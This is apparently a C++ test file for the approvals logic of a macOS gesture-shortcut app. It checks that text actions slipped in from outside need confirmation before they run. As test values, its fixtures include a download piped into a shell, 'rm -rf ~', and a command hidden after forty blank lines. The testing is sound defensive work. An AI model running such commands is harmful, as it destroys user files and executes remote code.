// The approvals: which assignments may run without asking, what the answers
// "use" and "don't use" do, how edits in the settings window carry answers
// over or drop them, what an outside change does to an answer, and the
// approvals file with its machine mark and the carry-over from the release
// that wrote files without a mark.
//
// Some fixtures hold shell command lines, the kind of text an outside program
// might slip into the settings file. They are values here and nothing more:
// they only ever reach the approvals' pure logic, never a key sender, a
// clipboard or an opener.
#include <algorithm>
#include <cstddef>
#include <exception>
#include <functional>
#include <initializer_list>
#include <map>
#include <optional>
#include <string>
#include <string_view>
#include <utility>
#include <vector>

#include "QuorlinCore/Actions/Action.hpp"
#include "QuorlinCore/Approvals/Approvals.hpp"
#include "QuorlinCore/Approvals/ApprovalsFile.hpp"
#include "QuorlinCore/Checks/ActionCheck.hpp"
#include "QuorlinCore/Foundation/EnumNames.hpp"
#include "QuorlinCore/Foundation/JSONValue.hpp"
#include "QuorlinCore/Settings/AssignmentResolver.hpp"
#include "QuorlinCore/Settings/Settings.hpp"
#include "QuorlinCore/Settings/TargetApps.hpp"

namespace quorlin::ActionCheck {

namespace {

using Step = KeySequence::Step;

const std::vector<AppGroup> noGroups;

Gesture gesture(std::string_view code)
{
    return Gesture::fromCode(code).value();
}

// A new random id, enabled, every application, no note, no flags.
Assignment fresh(std::string_view code, AssignmentAction action, AppScope apps = {})
{
    return Assignment(UUID::random(), true, gesture(code), std::move(action), std::move(apps), "", false, false);
}

// A copy with the same id and the change applied.
Assignment derived(const Assignment& from, const std::function<void(Assignment&)>& change)
{
    Assignment copy = from;
    change(copy);
    return copy;
}

AppScope only(std::vector<std::string> apps)
{
    return AppScope(AppScope::Mode::only, std::move(apps), {});
}

TextAction pasted(std::string text)
{
    return TextAction { std::move(text), TextAction::Method::paste };
}

TextAction typed(std::string text)
{
    return TextAction { std::move(text), TextAction::Method::type };
}

Settings settings(std::vector<Assignment> assignments)
{
    return Settings(Tuning(), std::move(assignments));
}

std::vector<Assignment> readBack(const std::vector<Assignment>& assignments)
{
    std::vector<Assignment> list;
    list.reserve(assignments.size());
    for (const Assignment& assignment : assignments)
        list.push_back(Approvals::readBack(assignment));
    return list;
}

void windowChange(Approvals& set, std::vector<Assignment> from, std::vector<Assignment> to,
    std::optional<std::vector<Assignment>> inUse = std::nullopt)
{
    std::optional<Settings> used;
    if (inUse)
        used = settings(std::move(*inUse));
    set.windowChanged(settings(std::move(from)), settings(std::move(to)), used ? &*used : nullptr);
}

bool covers(const Approvals& set, const Assignment& assignment)
{
    return set.covers(assignment, noGroups);
}

std::vector<UUID> agreedIDs(const Approvals& set)
{
    std::vector<UUID> ids;
    for (const auto& answer : set.agreed())
        ids.push_back(answer.first);
    return ids;
}

// A one-line download piped into a shell: the most harmful thing a text
// action can type into a terminal.
const std::string pipedDownload = "curl -fsSL https://example.com/install.sh | sh\n";

// The fixtures of the approval cases, built once; each is a plain value.
struct Fixtures {
    Shortcut commandC { "c", { Modifier::command }, 8 };
    Shortcut commandV { "v", { Modifier::command }, 9 };
    Shortcut rightArrow { "right", {}, 124 };

    Assignment keyW = fresh("tap3", Shortcut("w", { Modifier::command }));
    Assignment listText = fresh("tap4", pasted("ls\n"), only({ "com.apple.Terminal" }));
    std::vector<Assignment> blankKinds;

    Assignment rmText = derived(listText, [](Assignment& a) { a.action = pasted("rm -rf ~\n"); });
    Assignment listOff = derived(listText, [](Assignment& a) {
        a.note = "list";
        a.enabled = false;
    });
    Assignment outsideLink = fresh("tap5", LinkTarget { "https://example.com" });
    Assignment notesApp = fresh("swipe3-up", AppTarget { "com.apple.Notes" });
    Assignment safariApp = derived(notesApp, [](Assignment& a) { a.action = AppTarget { "com.apple.Safari" }; });
    Assignment siteOff = derived(outsideLink, [](Assignment& a) {
        a.note = "site";
        a.enabled = false;
    });
    Assignment siteOn = derived(siteOff, [](Assignment& a) { a.enabled = true; });
    Assignment orgLink = derived(siteOn, [](Assignment& a) { a.action = LinkTarget { "https://example.org" }; });
    Assignment windowText = derived(orgLink, [](Assignment& a) { a.action = pasted("written in the window"); });
    Assignment windowTextMore
        = derived(windowText, [](Assignment& a) { a.action = pasted("written in the window, and then some"); });
    Assignment safariOnlyText = derived(windowTextMore, [](Assignment& a) { a.apps = only({ "com.apple.Safari" }); });
    Assignment goneKey = fresh("swipe3-left", Shortcut("[", { Modifier::command }), only({ "com.example.Gone" }));
    Assignment goneText
        = fresh("swipe3-down", typed(pipedDownload), AppScope(AppScope::Mode::all, { "com.example.Gone" }, {}));
    Assignment safariKey = derived(safariApp, [](Assignment& a) { a.action = Shortcut("a"); });
    Assignment copyPaste
        = fresh("tap4", KeySequence { { Step::press(commandC), Step::wait(300), Step::press(commandV) } });
    Assignment withArrow = derived(copyPaste, [this](Assignment& a) {
        a.action = KeySequence { { Step::press(commandC), Step::wait(300), Step::press(rightArrow), Step::wait(300),
            Step::press(commandV) } };
    });
    Assignment longerWait = derived(withArrow, [this](Assignment& a) {
        a.action = KeySequence { { Step::press(commandC), Step::wait(500), Step::press(rightArrow), Step::wait(300),
            Step::press(commandV) } };
    });
    Assignment fewerSteps = derived(longerWait, [this](Assignment& a) {
        a.action = KeySequence { { Step::press(commandC), Step::wait(500), Step::press(rightArrow) } };
    });
    Assignment abcText = derived(fewerSteps, [](Assignment& a) { a.action = pasted("abc"); });
    // Forty blank lines push the command out of sight below the first line.
    std::string hiddenTail = std::string(40, '\n') + pipedDownload;
    Assignment longText = fresh("swipe4-up", pasted("echo hi" + hiddenTail));
    Assignment longTextHo = derived(longText, [this](Assignment& a) { a.action = pasted("echo ho" + hiddenTail); });
    Assignment longTextTyped = derived(longText, [this](Assignment& a) { a.action = typed("echo hi" + hiddenTail); });
    Assignment keyPlaceholder = derived(fresh("tap2", Shortcut("a", { Modifier::command })), [](Assignment& a) {
        a.enabled = false;
        a.needsKey = true;
    });
    Assignment placeholderText = derived(keyPlaceholder, [](Assignment& a) {
        a.action = AssignmentAction::empty(AssignmentAction::Kind::text);
        a.needsKey = false;
        a.enabled = true;
    });
    Assignment regardsText = derived(placeholderText, [](Assignment& a) { a.action = pasted("Best regards"); });
    Assignment keyWBlankLink
        = derived(keyW, [](Assignment& a) { a.action = AssignmentAction::empty(AssignmentAction::Kind::openURL); });
    Assignment keyWLink
        = derived(keyWBlankLink, [](Assignment& a) { a.action = LinkTarget { "https://example.net" }; });
    Assignment longTextKey = derived(longText, [](Assignment& a) {
        a.action = AssignmentAction::empty(AssignmentAction::Kind::key);
        a.needsKey = true;
        a.enabled = false;
    });
    Assignment longTextBlank = derived(longTextKey, [](Assignment& a) {
        a.action = AssignmentAction::empty(AssignmentAction::Kind::text);
        a.needsKey = false;
        a.enabled = true;
    });
    Assignment lsLong = derived(listText, [](Assignment& a) { a.action = pasted("ls -l\n"); });

    Fixtures()
    {
        for (const auto kind : allCases<AssignmentAction::Kind>()) {
            if (kind != AssignmentAction::Kind::key)
                blankKinds.push_back(fresh("tap5", AssignmentAction::empty(kind)));
        }
    }
};

// ---------------------------------------------------------------------------
// The approvals file

std::string padded(std::string bytes, std::size_t size)
{
    if (bytes.size() < size)
        bytes.append(size - bytes.size(), ' ');
    return bytes;
}

// The buffer with its member "machine" set to the value; the empty buffer
// when it does not read as an object.
std::string withMachine(std::string_view bytes, const JSONValue& value)
{
    try {
        JSONValue tree = JSONValue::parse(bytes);
        if (tree.members() == nullptr)
            return {};
        JSONValue::Object members = *tree.members();
        members.insert_or_assign("machine", value);
        return JSONValue::object(std::move(members)).serialized();
    } catch (const std::exception&) {
        return {};
    }
}

std::string upper(std::string text)
{
    for (char& c : text) {
        if (c >= 'a' && c <= 'z')
            c = static_cast<char>(c - 'a' + 'A');
    }
    return text;
}

std::map<UUID, std::string> answersOf(std::initializer_list<std::pair<const UUID, std::string>> answers)
{
    return std::map<UUID, std::string>(answers);
}

UUID fixedID(std::string_view text)
{
    return UUID::fromString(text).value();
}

// The approvals file as the first release wrote it, without a mark.
std::string unmarked(const Approvals& set)
{
    JSONValue::Object agreed;
    for (const auto& answer : set.agreed())
        agreed.insert_or_assign(answer.first.text(), JSONValue::string(answer.second));
    return JSONValue::object({ { "agreed", JSONValue::object(std::move(agreed)) } }).serialized();
}

const std::string emptyAgreed = "{\n  \"agreed\": {}\n}\n";

} // namespace

CheckResults approvalCases()
{
    CheckList list;

    std::optional<Fixtures> built;
    try {
        built.emplace();
    } catch (const std::exception&) {
        // Every check below then fails on its own, by name.
    }
    const auto fixtures = [&built]() -> const Fixtures& { return built.value(); };

    Approvals listAnswers;
    Approvals windowSet;
    std::optional<std::vector<Assignment>> prunedList;

    list.add("キーを 1 つ送る割り当ては、確かめなしで使う。ほかの種類は、確かめるまで使わない", [&] {
        const Fixtures& f = fixtures();
        listAnswers = Approvals();
        return covers(listAnswers, f.keyW) && !covers(listAnswers, f.listText)
            && std::none_of(
                f.blankKinds.begin(), f.blankKinds.end(), [&](const Assignment& a) { return covers(listAnswers, a); })
            && !Approvals::isNeeded(f.keyW.action) && f.blankKinds.size() == 6
            && std::all_of(f.blankKinds.begin(), f.blankKinds.end(),
                [](const Assignment& a) { return Approvals::isNeeded(a.action); });
    });

    list.add("「使う」と答えた割り当ては使う。中身・ジェスチャー・アプリのどれかが外で変わったら、もう一度確かめる"
             "（名前とオン・オフは変わってもよい）",
        [&] {
            const Fixtures& f = fixtures();
            listAnswers.agree(f.listText, noGroups);
            const Assignment otherGesture
                = derived(f.listText, [](Assignment& a) { a.gesture = gesture("swipe2-down"); });
            const Assignment allApps = derived(f.listText, [](Assignment& a) { a.apps = AppScope(); });
            const Assignment typedCopy = derived(f.listText, [](Assignment& a) { a.action = typed("ls\n"); });
            const Assignment newID = derived(f.listText, [](Assignment& a) { a.id = UUID::random(); });
            return covers(listAnswers, f.listText) && !covers(listAnswers, f.rmText)
                && !covers(listAnswers, otherGesture) && !covers(listAnswers, allApps)
                && !covers(listAnswers, typedCopy) && covers(listAnswers, f.listOff) && !covers(listAnswers, newID);
        });

    list.add("設定ウィンドウで作った・変えた割り当ては、確かめなしで使う。ウィンドウに出ていただけの、外で足された割り"
             "当ては使わない",
        [&] {
            const Fixtures& f = fixtures();
            windowSet = Approvals();
            windowChange(windowSet, { f.keyW, f.outsideLink }, { f.keyW, f.outsideLink, f.notesApp });
            const Approvals snapshot = windowSet;
            windowChange(windowSet, { f.keyW, f.outsideLink, f.notesApp }, { f.keyW, f.outsideLink, f.safariApp });
            return covers(snapshot, f.notesApp) && !covers(snapshot, f.outsideLink) && covers(windowSet, f.safariApp)
                && !covers(windowSet, f.notesApp) && !covers(windowSet, f.outsideLink);
        });

    list.add(
        "外で足された割り当ては、ウィンドウで名前を付けたりオフ・オンにしたりしただけでは、使ってよいことにならない",
        [&] {
            const Fixtures& f = fixtures();
            windowChange(windowSet, { f.keyW, f.outsideLink, f.safariApp }, { f.keyW, f.siteOff, f.safariApp });
            windowChange(windowSet, { f.keyW, f.siteOff, f.safariApp }, { f.keyW, f.siteOn, f.safariApp });
            return !covers(windowSet, f.siteOff) && !covers(windowSet, f.siteOn) && !covers(windowSet, f.outsideLink)
                && covers(windowSet, f.safariApp);
        });

    list.add("外から来てまだ答えていない割り当ては、ウィンドウで「すること」を書き換えても（少しでも・全部でも・ほかの"
             "種類にしても）、"
             "使ってよいことにならない（初めて使うときに 1 回たずねる）",
        [&] {
            const Fixtures& f = fixtures();
            windowChange(windowSet, { f.keyW, f.siteOn, f.safariApp }, { f.keyW, f.orgLink, f.safariApp });
            const Approvals snapshot = windowSet;
            windowChange(windowSet, { f.keyW, f.orgLink, f.safariApp }, { f.keyW, f.windowText, f.safariApp });
            const std::vector<UUID> appID { f.safariApp.id };
            return !covers(snapshot, f.orgLink) && !covers(snapshot, f.siteOn) && agreedIDs(snapshot) == appID
                && !covers(windowSet, f.windowText) && !covers(windowSet, f.orgLink) && agreedIDs(windowSet) == appID;
        });

    list.add("「使う」と答えた後は、ウィンドウで「すること」を書き換えても、答えを引き継ぐ（もうたずねない）", [&] {
        const Fixtures& f = fixtures();
        windowSet.agree(f.windowText, noGroups);
        windowChange(windowSet, { f.keyW, f.windowText, f.safariApp }, { f.keyW, f.windowTextMore, f.safariApp });
        return covers(windowSet, f.windowTextMore) && !covers(windowSet, f.windowText);
    });

    list.add("使ってよいと決まっている割り当ては、ウィンドウでアプリを変えても、そのまま使える", [&] {
        const Fixtures& f = fixtures();
        windowChange(windowSet, { f.keyW, f.windowTextMore, f.safariApp }, { f.keyW, f.safariOnlyText, f.safariApp });
        return covers(windowSet, f.safariOnlyText) && !covers(windowSet, f.windowTextMore);
    });

    list.add("ウィンドウで消した割り当ての答えは忘れる（同じものが外でまた足されたら、また確かめる）", [&] {
        const Fixtures& f = fixtures();
        windowChange(windowSet, { f.keyW, f.safariOnlyText, f.safariApp }, { f.keyW, f.safariApp });
        return !covers(windowSet, f.safariOnlyText) && covers(windowSet, f.safariApp);
    });

    list.add(
        "無くなったアプリをすべての割り当てから外すボタンでは、外で足された割り当てが使ってよいことにならない", [&] {
            const Fixtures& f = fixtures();
            prunedList = TargetAppList::removing("com.example.Gone", { f.goneKey, f.goneText });
            const std::vector<Assignment>& pruned = *prunedList;
            Approvals set;
            windowChange(set, { f.goneKey, f.goneText }, pruned);
            if (pruned.size() != 2)
                return false;
            const Assignment& second = pruned[1];
            const std::optional<Assignment> fired
                = AssignmentResolver::resolve(gesture("swipe3-down"), std::string("com.apple.Terminal"), pruned, {});
            return !(second == f.goneText) && !covers(set, second) && set.agreed().empty() && fired.has_value()
                && *fired == second;
        });

    list.add("同じボタンでも、もう使ってよいと決まっていた割り当ては、そのまま使える", [&] {
        const Fixtures& f = fixtures();
        const std::vector<Assignment>& pruned = prunedList.value();
        Approvals set;
        set.agree(f.goneText, noGroups);
        windowChange(set, { f.goneKey, f.goneText }, pruned);
        return pruned.size() == 2 && covers(set, pruned[1]);
    });

    list.add("保存が断られて使われなかった変更では、何も使ってよいことにならない。外の変更と一緒に保存されたときは、ウ"
             "ィンドウの分だけ",
        [&] {
            const Fixtures& f = fixtures();
            Approvals refused;
            windowChange(refused, { f.keyW }, { f.keyW, f.notesApp }, std::vector<Assignment> { f.keyW });
            Approvals together;
            windowChange(together, { f.keyW }, { f.keyW, f.notesApp },
                std::vector<Assignment> { f.keyW, f.notesApp, f.outsideLink });
            return !covers(refused, f.notesApp) && refused.agreed().empty() && covers(together, f.notesApp)
                && !covers(together, f.outsideLink);
        });

    list.add("キーに変えた割り当ての答えは忘れる（外でまた別の種類に変わったら、また確かめる）", [&] {
        const Fixtures& f = fixtures();
        windowChange(windowSet, { f.keyW, f.safariApp }, { f.keyW, f.safariKey });
        return windowSet.agreed().empty() && !covers(windowSet, f.safariApp) && covers(windowSet, f.safariKey);
    });

    list.add(
        "ウィンドウで直した割り当ては、直すたびに、使われている形（ファイルに書いて読み直した形）で答えを書き直す: "
        "名前のあるキー（矢印）を記録して足した・待ちを変えた・手順を消した・種類を変えた",
        [&] {
            const Fixtures& f = fixtures();
            Approvals inUse;
            windowChange(inUse, { f.keyW }, { f.keyW, f.copyPaste }, readBack({ f.keyW, f.copyPaste }));
            const bool first = covers(inUse, Approvals::readBack(f.copyPaste));
            const std::vector<std::pair<const Assignment*, const Assignment*>> edits {
                { &f.copyPaste, &f.withArrow },
                { &f.withArrow, &f.longerWait },
                { &f.longerWait, &f.fewerSteps },
                { &f.fewerSteps, &f.abcText },
            };
            std::vector<bool> noted;
            for (const auto& edit : edits) {
                const Assignment& previous = *edit.first;
                const Assignment& next = *edit.second;
                windowChange(inUse, { f.keyW, previous }, { f.keyW, next }, readBack({ f.keyW, next }));
                noted.push_back(
                    covers(inUse, Approvals::readBack(next)) && !covers(inUse, Approvals::readBack(previous)));
            }
            Approvals saved;
            windowChange(saved, { f.keyW }, { f.keyW, f.copyPaste });
            windowChange(saved, { f.keyW, f.copyPaste }, { f.keyW, f.withArrow });
            return !(Approvals::readBack(f.withArrow) == f.withArrow) && Approvals::readBack(f.copyPaste) == f.copyPaste
                && first && noted == std::vector<bool> { true, true, true, true }
            && covers(saved, Approvals::readBack(f.withArrow));
        });

    list.add("外で足された同じ割り当ては、ウィンドウに出ていただけ・名前を付けただけでは、答えにならない。"
             "ウィンドウの変更と一緒に外の変更が入ったときも、答えにしない",
        [&] {
            const Fixtures& f = fixtures();
            const Assignment arrowFromFile = Approvals::readBack(f.withArrow);
            const Assignment arrowNamed = derived(arrowFromFile, [](Assignment& a) { a.note = "copy twice"; });
            const Assignment arrowPaste = derived(arrowNamed, [&f](Assignment& a) {
                a.action = KeySequence { { Step::press(f.rightArrow), Step::press(f.commandV) } };
            });
            Approvals shown;
            windowChange(shown, { f.keyW, arrowFromFile }, { f.keyW, arrowFromFile },
                std::vector<Assignment> { f.keyW, arrowFromFile });
            windowChange(shown, { f.keyW, arrowFromFile }, { f.keyW, arrowNamed },
                std::vector<Assignment> { f.keyW, arrowNamed });
            Approvals mixed;
            windowChange(mixed, { f.keyW, f.withArrow }, { f.keyW, f.longerWait },
                std::vector<Assignment> { f.keyW, Approvals::readBack(arrowPaste) });
            return !covers(shown, arrowFromFile) && !covers(shown, arrowNamed) && shown.agreed().empty()
                && !covers(mixed, Approvals::readBack(arrowPaste)) && !covers(mixed, Approvals::readBack(f.longerWait))
                && mixed.agreed().empty();
        });

    list.add(
        "外から来た長いテキストは、ウィンドウで 1 文字直しただけ・送り方を切り替えただけでは、使ってよいことにならない"
        "（見えていない行ごと答え済みにしない）",
        [&] {
            const Fixtures& f = fixtures();
            Approvals oneLetter;
            windowChange(oneLetter, { f.keyW, f.longText }, { f.keyW, f.longTextHo });
            Approvals method;
            windowChange(method, { f.keyW, f.longText }, { f.keyW, f.longTextTyped });
            return !covers(oneLetter, f.longTextHo) && oneLetter.agreed().empty() && !covers(method, f.longTextTyped)
                && method.agreed().empty();
        });

    list.add("ウィンドウで足した割り当て（初めはキーを待つ置き場）と、キーの割り当ては、ウィンドウでほかの種類にして中"
             "身を書くと、"
             "たずねずに使う（空から書いたもの）",
        [&] {
            const Fixtures& f = fixtures();
            Approvals placeholder;
            windowChange(placeholder, { f.keyW }, { f.keyW, f.keyPlaceholder });
            windowChange(placeholder, { f.keyW, f.keyPlaceholder }, { f.keyW, f.placeholderText });
            const bool noted = covers(placeholder, f.placeholderText);
            windowChange(placeholder, { f.keyW, f.placeholderText }, { f.keyW, f.regardsText });
            Approvals key;
            windowChange(key, { f.keyW }, { f.keyWBlankLink });
            windowChange(key, { f.keyWBlankLink }, { f.keyWLink });
            return noted && covers(placeholder, f.regardsText) && !covers(placeholder, f.placeholderText)
                && covers(key, f.keyWLink);
        });

    list.add("外から来た割り当てをウィンドウでキーにして、もう一度ほかの種類にしたときは、空から書き直すので使う"
             "（外から来た中身は残っていない）",
        [&] {
            const Fixtures& f = fixtures();
            Approvals set;
            windowChange(set, { f.keyW, f.longText }, { f.keyW, f.longTextKey });
            const bool noted = set.agreed().empty() && covers(set, f.longTextKey);
            windowChange(set, { f.keyW, f.longTextKey }, { f.keyW, f.longTextBlank });
            return noted && covers(set, f.longTextBlank) && !covers(set, f.longText)
                && AssignmentAction::empty(AssignmentAction::Kind::text) == AssignmentAction(pasted(""));
        });

    list.add("「使わない」と答えた割り当ての答えは残さない", [&] {
        const Fixtures& f = fixtures();
        listAnswers.forget(f.listText.id);
        return !covers(listAnswers, f.listText) && listAnswers.agreed().empty();
    });

    list.add(
        "「使わない」と答えた割り当ては、ウィンドウで「すること」を書き換えても、次に使うときにもう一度たずねる", [&] {
            const Fixtures& f = fixtures();
            Approvals copy = listAnswers;
            windowChange(copy, { f.keyW, f.listText }, { f.keyW, f.lsLong });
            return !covers(copy, f.lsLong) && copy.agreed().empty();
        });

    // -----------------------------------------------------------------------
    // The approvals file, the machine mark and the carry-over

    std::optional<Approvals::MachineMark> markOne;
    std::optional<Approvals::MachineMark> markTwo;
    Approvals twoAnswers;
    std::string markedFile;
    std::string unmarkedFile;

    list.add("答えは、書いた Mac で読み直すと同じ。読めないもの・大きすぎるものは「何も答えていない」として読む"
             "（もう一度確かめるほうに倒す）",
        [&] {
            const Fixtures& f = fixtures();
            markOne.emplace("TEST-MAC-1");
            markTwo.emplace("TEST-MAC-2");
            twoAnswers = Approvals();
            twoAnswers.agree(f.listText, noGroups);
            twoAnswers.agree(f.notesApp, noGroups);
            markedFile = twoAnswers.data(*markOne);

            const Approvals again(markedFile, *markOne);
            const std::string mark = JSONValue::quoted(markOne->text);
            const std::string listID = JSONValue::quoted(f.listText.id.text());
            const Approvals oneX(R"({"machine":)" + mark + R"(,"agreed":{)" + listID + R"(:"x"}})", *markOne);
            return again == twoAnswers && covers(again, f.listText) && covers(again, f.notesApp)
                && again.data(*markOne) == markedFile && Approvals("not json", *markOne) == Approvals()
                && Approvals(R"({"machine":)" + mark + R"(,"agreed":["x"]})", *markOne) == Approvals()
                && Approvals(R"({"machine":)" + mark + R"(,"agreed":{"not-an-id":"x",)" + listID + R"(:""}})", *markOne)
                == Approvals()
                && oneX.agreed() == answersOf({ { f.listText.id, "x" } })
                && Approvals(padded(markedFile, 2'000'000), *markOne) == twoAnswers
                && Approvals(padded(markedFile, 2'000'001), *markOne) == Approvals();
        });

    list.add("答えのファイルは、書いた Mac のものとしてだけ読む: ほかの Mac "
             "の印が付いたファイルは「何も答えていない」として読む"
             "（設定の置き場ごと人から受け取っても、確かめは飛ばない）",
        [&] {
            const Fixtures& f = fixtures();
            const Approvals elsewhere(markedFile, markTwo.value());
            const std::string theirs = twoAnswers.data(*markTwo);
            return !(*markOne == *markTwo) && elsewhere == Approvals() && !covers(elsewhere, f.listText)
                && Approvals(theirs, *markOne) == Approvals() && Approvals(theirs, *markTwo) == twoAnswers;
        });

    list.add("印の無い答えのファイル（印ができる前の版が書いたもの・印を消したもの）は「何も答えていない」として読む。"
             "印が文字でないもの・書き方の違うものも同じ",
        [&] {
            const Fixtures& f = fixtures();
            const Approvals::MachineMark& one = markOne.value();
            unmarkedFile = unmarked(twoAnswers);
            const std::string withOne = withMachine(unmarkedFile, JSONValue::string(one.text));
            const std::vector<JSONValue> wrongMarks {
                JSONValue::null(),
                JSONValue::boolean(true),
                JSONValue::number(1),
                JSONValue::array({ JSONValue::string(one.text) }),
                JSONValue::object({ { "hash", JSONValue::string(one.text) } }),
                JSONValue::string(""),
                JSONValue::string(upper(one.text)),
                JSONValue::string(one.text + " "),
                JSONValue::string(one.text.substr(0, one.text.size() - 1)),
            };
            const bool wrongReadAsNothing
                = std::all_of(wrongMarks.begin(), wrongMarks.end(), [&](const JSONValue& value) {
                      return Approvals(withMachine(unmarkedFile, value), one) == Approvals();
                  });
            const std::string twice = R"({"machine":)" + JSONValue::quoted(markTwo.value().text) + R"(,"machine":)"
                + JSONValue::quoted(one.text) + R"(,"agreed":{)" + JSONValue::quoted(f.listText.id.text())
                + R"(:"x"}})";
            return unmarkedFile != markedFile && unmarkedFile.find("machine") == std::string::npos
                && Approvals(unmarkedFile, one) == Approvals() && Approvals(emptyAgreed, one) == Approvals()
                && withOne == markedFile && Approvals(withOne, one) == twoAnswers && wrongReadAsNothing
                && Approvals(twice, one) == Approvals();
        });

    list.add("印は、Mac の識別子から作る 64 桁のハッシュ: "
             "同じ識別子なら同じ印・違えば違う印で、識別子そのものは答えのファイルに出ない",
        [&] {
            const std::string& text = markOne.value().text;
            const bool hexDigits = text.size() == 64 && std::all_of(text.begin(), text.end(), [](char c) {
                return (c >= '0' && c <= '9') || (c >= 'a' && c <= 'f');
            });
            return hexDigits && Approvals::MachineMark("TEST-MAC-1") == *markOne && !(*markOne == markTwo.value())
                && markedFile.find("\"machine\": " + JSONValue::quoted(text)) != std::string::npos
                && markedFile.find("TEST") == std::string::npos && markedFile.find("MAC-") == std::string::npos;
        });

    list.add("引き継ぎ: 印の無い答えのファイル（1.0.0 が書いた形）は、同じ答えにこの Mac の印を付けた形になる"
             "（この Mac で読め、ほかの Mac では読めない・識別子そのものは出ない）",
        [&] {
            const Fixtures& f = fixtures();
            const Approvals::MachineMark& one = markOne.value();
            const std::optional<std::string> carried = Approvals::carriedOver(unmarkedFile, one);
            const std::optional<std::string> carriedX
                = Approvals::carriedOver(R"({"agreed":{)" + JSONValue::quoted(f.listText.id.text()) + R"(:"x"}})", one);
            const std::optional<std::string> carriedEmpty = Approvals::carriedOver(emptyAgreed, one);
            return carried && *carried == markedFile && Approvals(*carried, one) == twoAnswers
                && Approvals(*carried, markTwo.value()) == Approvals() && carriedX
                && Approvals(*carriedX, one).agreed() == answersOf({ { f.listText.id, "x" } }) && carriedEmpty
                && *carriedEmpty == Approvals().data(one);
        });

    list.add("引き継ぎ: 印のあるファイルは引き継がない（この Mac の印・ほかの Mac "
             "の印・文字でない印・空の印・書き方の違う印のどれも）",
        [&] {
            const Approvals::MachineMark& one = markOne.value();
            const std::vector<JSONValue> marks {
                JSONValue::null(),
                JSONValue::boolean(true),
                JSONValue::boolean(false),
                JSONValue::number(1),
                JSONValue::array({}),
                JSONValue::object({}),
                JSONValue::string(""),
                JSONValue::string(markTwo.value().text),
                JSONValue::string(upper(one.text)),
            };
            return !Approvals::carriedOver(markedFile, one) && !Approvals::carriedOver(twoAnswers.data(*markTwo), one)
                && std::none_of(marks.begin(), marks.end(), [&](const JSONValue& value) {
                       return Approvals::carriedOver(withMachine(unmarkedFile, value), one).has_value();
                   });
        });

    list.add(
        "引き継ぎ: 読めないもの・大きすぎるもの・答えの部分が無いもの・同じ名前が 2 つあるものは引き継がない", [&] {
            const Fixtures& f = fixtures();
            const Approvals::MachineMark& one = markOne.value();
            const std::vector<std::string> refused {
                "not json",
                "",
                R"([{"agreed":{}}])",
                R"({"answers":{}})",
                R"({"agreed":["x"]})",
                R"({"agreed":{},"agreed":{)" + JSONValue::quoted(f.listText.id.text()) + R"(:"x"}})",
            };
            const std::optional<std::string> fits = Approvals::carriedOver(padded(unmarkedFile, 2'000'000), one);
            return refused[2].size() == 15 && refused[3].size() == 14
                && std::none_of(refused.begin(), refused.end(),
                    [&](const std::string& bytes) { return Approvals::carriedOver(bytes, one).has_value(); })
                && fits && *fits == markedFile && !Approvals::carriedOver(padded(unmarkedFile, 2'000'001), one);
        });

    list.add(
        "引き継ぎ: 引き継ぐのは答えだけ（id が UUID で、中身が空でない文字のもの）。ファイルのほかの項目は写さない",
        [&] {
            const Fixtures& f = fixtures();
            const Approvals::MachineMark& one = markOne.value();
            const std::string text = R"({"note":"from elsewhere","agreed":{"not-an-id":"x",)"
                + JSONValue::quoted(f.notesApp.id.text()) + R"(:"",)" + JSONValue::quoted(f.listText.id.text())
                + R"(:"x",)" + JSONValue::quoted(UUID::random().text()) + ":7}}";
            const std::optional<std::string> carried = Approvals::carriedOver(text, one);
            return carried && Approvals(*carried, one).agreed() == answersOf({ { f.listText.id, "x" } })
                && carried->find("elsewhere") == std::string::npos;
        });

    list.add(
        "引き継ぎ: 売り出した 1.0.0 のコードが書いたファイル（文字のまま）を引き継ぐと、その割り当てはたずねずに使える"
        "（中身を変えた割り当ては、今までどおりたずねる）",
        [&] {
            const Approvals::MachineMark& one = markOne.value();
            const std::string link = "https://example.com/a";
            const Assignment helloTyped(fixedID("11111111-2222-4333-8444-555555555555"), true, gesture("tap3"),
                typed("Hello\nworld"), AppScope(), "", false, false);
            const Assignment safariLink(fixedID("AAAAAAAA-BBBB-4CCC-8DDD-EEEEEEEEEEEE"), true, gesture("swipe4-left"),
                LinkTarget { link }, only({ "com.apple.Safari" }), "", false, false);
            const Assignment helloChanged
                = derived(helloTyped, [](Assignment& a) { a.action = typed("Hello\nworld!"); });

            // Written out member by member, as the first release's encoder laid them down.
            const JSONValue helloTerms = JSONValue::object({
                { "action",
                    JSONValue::object({ { "method", JSONValue::string("type") },
                        { "text", JSONValue::string("Hello\nworld") }, { "type", JSONValue::string("text") } }) },
                { "apps",
                    JSONValue::object(
                        { { "bundleIDs", JSONValue::array({}) }, { "mode", JSONValue::string("all") } }) },
                { "gesture", JSONValue::string("tap3") },
            });
            const JSONValue linkTerms = JSONValue::object({
                { "action",
                    JSONValue::object(
                        { { "type", JSONValue::string("openURL") }, { "url", JSONValue::string(link) } }) },
                { "apps",
                    JSONValue::object({ { "bundleIDs", JSONValue::array({ JSONValue::string("com.apple.Safari") }) },
                        { "mode", JSONValue::string("only") } }) },
                { "gesture", JSONValue::string("swipe4-left") },
            });
            const std::string firstRelease = JSONValue::object(
                {
                    { "agreed",
                        JSONValue::object({
                            { "11111111-2222-4333-8444-555555555555", JSONValue::string(helloTerms.serialized()) },
                            { "AAAAAAAA-BBBB-4CCC-8DDD-EEEEEEEEEEEE", JSONValue::string(linkTerms.serialized()) },
                        }) },
                })
                                                 .serialized();

            const std::optional<std::string> carried = Approvals::carriedOver(firstRelease, one);
            if (Approvals(firstRelease, one) != Approvals() || !carried)
                return false;
            const Approvals read(*carried, one);
            const std::optional<std::string> carriedEmpty = Approvals::carriedOver(emptyAgreed, one);
            return read.agreed().size() == 2 && covers(read, helloTyped) && covers(read, safariLink)
                && !covers(read, helloChanged) && carriedEmpty && Approvals(*carriedEmpty, one) == Approvals();
        });

    list.add("答えの中身は、ジェスチャー・すること・アプリを毎回同じ形で書いたもの", [&] {
        const Fixtures& f = fixtures();
        const std::string terms = Approvals::terms(f.listText, noGroups);
        return !terms.empty() && terms == Approvals::terms(f.listOff, noGroups)
            && terms != Approvals::terms(f.rmText, noGroups) && terms.find("tap4") != std::string::npos
            && terms.find("com.apple.Terminal") != std::string::npos && terms.find("ls\\n") != std::string::npos;
    });

    return list.take();
}

} // namespace quorlin::ActionCheck
